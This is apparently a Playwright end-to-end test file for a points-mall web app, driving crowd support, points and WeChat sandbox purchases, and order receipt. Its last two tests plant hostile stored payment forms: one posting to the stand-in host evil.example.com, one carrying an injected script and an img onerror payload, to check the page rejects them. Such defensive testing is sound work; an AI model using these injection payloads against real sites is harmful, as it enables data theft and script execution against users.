/*
 * Drives crowd support, points purchases, WeChat payment and the stored payment form in a browser,
 * and checks the screens against balances and orders read from the server. The first test opens
 * the page, signs in and saves the address; the tests after it reuse that page, token and address,
 * so they need to run in the order written. A purchase goes from goods page to confirmation,
 * payment and order list, and a shipped order ends with a receipt on its detail. The last two
 * tests plant a form in localStorage and expect the page that reads it to stay where it is.
 */
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import type { Page } from 'playwright-core';
import { balance, confirmDialog, goodsId, ops, signIn } from './fixtures';
import { openInApp, seeToast, topPage, useApp, waitForRoute } from './harness';

const app = useApp();
type Rec = Record<string, unknown>;

let page: Page;
/**
 * Empty until the first test signs in. The helpers below read it and the page at the moment they
 * are called, so neither can be used before that.
 */
let token = '';

/**
 * Asks for every status, so the same order can be found again after it moves from paid to
 * received. It reads one page of 50 rows, and an order beyond those would not be found by the
 * filters of the callers.
 */
async function storeOrders(type: string): Promise<Rec[]> {
  return (await app.api('linshi.order_list', { status: 'all', page: 1, limit: 50, type }, token)).data as Rec[];
}

/** Buys one piece of a goods whose only pay option is WeChat, and pays it on the test payment page. */
async function buyWithWeChat(title: string, orderList: string): Promise<void> {
  await openInApp(page, `pages/index/home/home_info/home_info?id=${await goodsId(app, title)}`);
  await topPage(page).getByText(title).first().waitFor();
  await topPage(page).getByRole('button', { name: '立即购买' }).click();
  // The sheet's button has the same name as the one that opened it, so the search is limited to
  // the dialog.
  await page.getByRole('dialog', { name: '选择规格' }).getByRole('button', { name: '立即购买' }).click();
  await waitForRoute(page, 'pages/index/home/confrim_order/confrim_order');
  const confirm = topPage(page);
  await confirm.getByText('微信支付').waitFor();
  // The consignee comes from the default address saved in the first test; waiting for it makes
  // sure the order has its address before it is paid.
  await confirm.getByText('收货人甲').waitFor();
  await confirm.getByRole('button', { name: '立即付款' }).click();
  // the browser leaves the app for the test payment page
  await page.waitForURL(/\/sandbox\/pay$/);
  await page.getByText('测试支付', { exact: false }).first().waitFor();
  // Dropping the non-word characters turns ?type=11 into type11 and ?type=all into typeall, so
  // each purchase gets its own valid file name.
  await app.screenshot(page, `points-sandbox-${orderList.replace(/\W/g, '')}`);
  await page.getByRole('button', { name: '确认支付' }).click();
  await waitForRoute(page, 'pages/my/zizhu_order/zizhu_order');
  // The route waited for above carries no query, so the list type the member returns to is checked
  // on the full address.
  assert.ok(page.url().endsWith(orderList), `back on ${orderList}: ${page.url()}`);
  await topPage(page).getByText(title).first().waitFor();
  await topPage(page).getByText('待发货').first().waitFor();
}

/** Confirms receipt on the order detail shown, and waits for the detail to go back by itself. */
async function receiveOnDetail(): Promise<void> {
  await topPage(page).getByRole('button', { name: '确定收货' }).click();
  await confirmDialog(page);
  await seeToast(page, '收货成功');
  // Without this wait the caller's next step could start while the detail is still about to
  // navigate, and be undone by it.
  await page.waitForFunction(() => !location.hash.includes('pages/order/info/info'));
}

describe('points mall, spot trading and payments in a browser', () => {
  it('accepts the agreement, supports a running spot goods at the cashier and finds it in the consumption records', async () => {
    page = await app.newPage();
    token = await signIn(app, page);
    const added = await app.api('linshi.address', {
      realname: '收货人甲', sex: '保密', mobile: '13700001111', address: '', province: '浙江省', city: '杭州市', area: '西湖区', number: '文三路 100 号', is_default: '1',
    }, token);
    assert.equal(added.code, 1);
    // Read before the payment, as the starting point for the difference checked at the end.
    const money = await balance(app, token, 'money');

    await openInApp(page, 'pages/index/crowd/crowd');
    const popup = page.locator('.van-popup:visible').filter({ hasText: '用户消费购买协议' });
    await popup.getByText('购买协议').first().waitFor();
    await app.screenshot(page, 'points-crowd-agreement');
    // Pressed first with the box unticked: the toast has to appear and the popup has to remain,
    // since the next step ticks the box in it.
    await popup.getByRole('button', { name: '同意并继续' }).click();
    await seeToast(page, '请勾选并阅读用户协议');
    await popup.getByText('我已阅读并同意').click();
    await popup.getByRole('button', { name: '同意并继续' }).click();
    // The amount sheet further down is found by the same visible-popup selector, so the agreement
    // has to be gone first.
    await popup.waitFor({ state: 'hidden' });
    const crowd = topPage(page);
    await crowd.getByText('抢购中').waitFor();
    await crowd.getByText('距离结束').first().waitFor();
    await app.screenshot(page, 'points-crowd');

    const card = crowd.locator('.crowd__card').filter({ hasText: '第12期' });
    // The pattern allows white space or a line break between the two words of the button.
    await card.getByRole('button', { name: /立即\s*支持/ }).click();
    const amount = page.locator('.van-popup:visible').filter({ hasText: '支持金额' });
    await amount.getByText('紫砂茶具套装').waitFor();
    await amount.getByPlaceholder('请输入支持金额').fill('100');
    await app.screenshot(page, 'points-crowd-amount');
    await amount.getByRole('button', { name: '确定支持' }).click();
    await waitForRoute(page, 'pages/cashier/cashier');
    const cashier = topPage(page);
    await cashier.getByText('余额积分').waitFor();
    await cashier.getByText('￥100', { exact: true }).waitFor();
    await app.screenshot(page, 'points-cashier');
    await cashier.getByRole('button', { name: '确认支付' }).click();
    await seeToast(page, '支付成功');
    await waitForRoute(page, 'pages/order/consumption/consumption');
    const records = topPage(page);
    await records.getByText('金额：100.00').waitFor();
    await records.getByText('第12期').waitFor();
    await app.screenshot(page, 'points-consumption');
    // Subtracting decimals can leave a binary tail, so the result is rounded to cents: 250.3 - 100
    // becomes 15030 after the multiplication and rounding, then 150.3.
    assert.equal(await balance(app, token, 'money'), Math.round((money - 100) * 100) / 100);
    // the cashier was replaced: going back skips it
    await page.goBack();
    await waitForRoute(page, 'pages/index/crowd/crowd');
  });

  it('buys a points goods with shopping points', async () => {
    const points = await balance(app, token, 'gouwujifen');
    await openInApp(page, 'pages/shopping/shop_info/shop_info?id=1');
    const detail = topPage(page);
    await detail.getByText('定制保温杯').waitFor();
    await app.screenshot(page, 'points-goods');
    await detail.getByRole('button', { name: '立即支持' }).click();
    await waitForRoute(page, 'pages/index/home/confrim_order/confrim_order');
    const confirm = topPage(page);
    await confirm.getByText('积分支付').waitFor();
    await confirm.getByText('收货人甲').waitFor();
    await confirm.getByRole('button', { name: '立即付款' }).click();
    await seeToast(page, '支付成功');
    await waitForRoute(page, 'pages/order/order');
    await topPage(page).getByText('定制保温杯').waitFor();
    await topPage(page).getByText('积分：120.00').waitFor();
    await app.screenshot(page, 'points-orders');
    // The 120 taken here is the figure the order list has just shown, so the price displayed and
    // the points deducted are held to each other.
    assert.equal(await balance(app, token, 'gouwujifen'), Math.round((points - 120) * 100) / 100);

    // the staff ship it with the operator command; the member confirms receipt on its detail
    const [order] = (await app.api('linshi.score_lst', { status: 1, page: 1, limit: 10 }, token)).data as Rec[];
    // The operator command takes the order number, while the detail page below is opened by the
    // order's id.
    assert.match(await ops(app, 'ship', String(order.order_sn)), /已发货/);
    await openInApp(page, `pages/order/info/info?order_id=${String(order.id)}&fl=jf`);
    // The tracking label shows that the detail has loaded the shipped order, which is the state in
    // which receipt is confirmed.
    await topPage(page).getByText('快递单号:').waitFor();
    await receiveOnDetail();
  });

  it('pays zone 11 and zone 6 goods with WeChat in the browser through the test payment page', async () => {
    const money = await balance(app, token, 'money');
    await buyWithWeChat('有机纯牛奶 250ml×12', '?type=11');
    // The title of the first goods picks the order. With no match, milk is undefined and the next
    // line throws, so a missing order still fails the test.
    const [milk] = (await storeOrders('11')).filter((o) => (o.goods as Rec[])[0].title === '有机纯牛奶 250ml×12');
    assert.deepEqual([milk.status, milk.paid], [1, 1]);
    await app.screenshot(page, 'points-wechat-paid');
    await buyWithWeChat('运动健身水杯 1L', '?type=all');
    // Both WeChat purchases lie between the two readings, so the balance has to be exactly the
    // same and needs no rounding.
    assert.equal(await balance(app, token, 'money'), money);

    // a WeChat-paid order, once shipped, is received in the browser like any other
    await ops(app, 'ship', String(milk.order_sn));
    await openInApp(page, `pages/order/info/info?order_id=${String(milk.id)}`);
    await receiveOnDetail();
    // The order is fetched again because milk still holds the values from before shipping; the id
    // is used since a title may occur in several orders.
    const [received] = (await storeOrders('11')).filter((o) => o.id === milk.id);
    assert.equal(received.status, 3);
  });

  it('sends no stored form to an https host that is not a listed payment host', async () => {
    await openInApp(page, 'pages/tabbar/indexs');
    // The form has to be in storage before the page opens, because that page looks for it there.
    await page.evaluate(() => {
      localStorage.setItem('form_ali', '<form method="post" action="https://evil.example.com/collect"><input type="hidden" name="a" value="1"></form>');
    });
    await openInApp(page, 'pages/index/ali/ali');
    await topPage(page).getByText('支付信息有误，无法前往支付页面').waitFor();
    // A form submission would leave the page a moment later. Checking the address at once could
    // pass before that navigation had begun.
    await page.waitForTimeout(300);
    assert.match(page.url(), /\/front\/#\/pages\/index\/ali\/ali$/);
    await app.screenshot(page, 'points-ali-foreign');
    // Returns to the home tab so that opening the same page in the next test is a real change of
    // route.
    await openInApp(page, 'pages/tabbar/indexs');
  });

  it('refuses a stored form with a script in it, and nothing runs', async () => {
    // The script would set the marker to 1 and the image's error handler to 2, so a failure tells
    // which of them ran.
    await page.evaluate(() => {
      localStorage.setItem('form_ali', '<form method="post" action="https://pay.example.com/"><input type="hidden" name="a" value="1"></form><script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2">');
    });
    await openInApp(page, 'pages/index/ali/ali');
    await topPage(page).getByText('支付信息有误，无法前往支付页面').waitFor();
    await page.waitForTimeout(300);
    assert.equal(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran), undefined);
    assert.match(page.url(), /\/front\/#\/pages\/index\/ali\/ali$/);
    // The refused form has also been removed from storage, so a later opening of the page does not
    // meet it again.
    assert.equal(await page.evaluate(() => localStorage.getItem('form_ali')), null);
    await app.screenshot(page, 'points-ali-refused');
  });
});
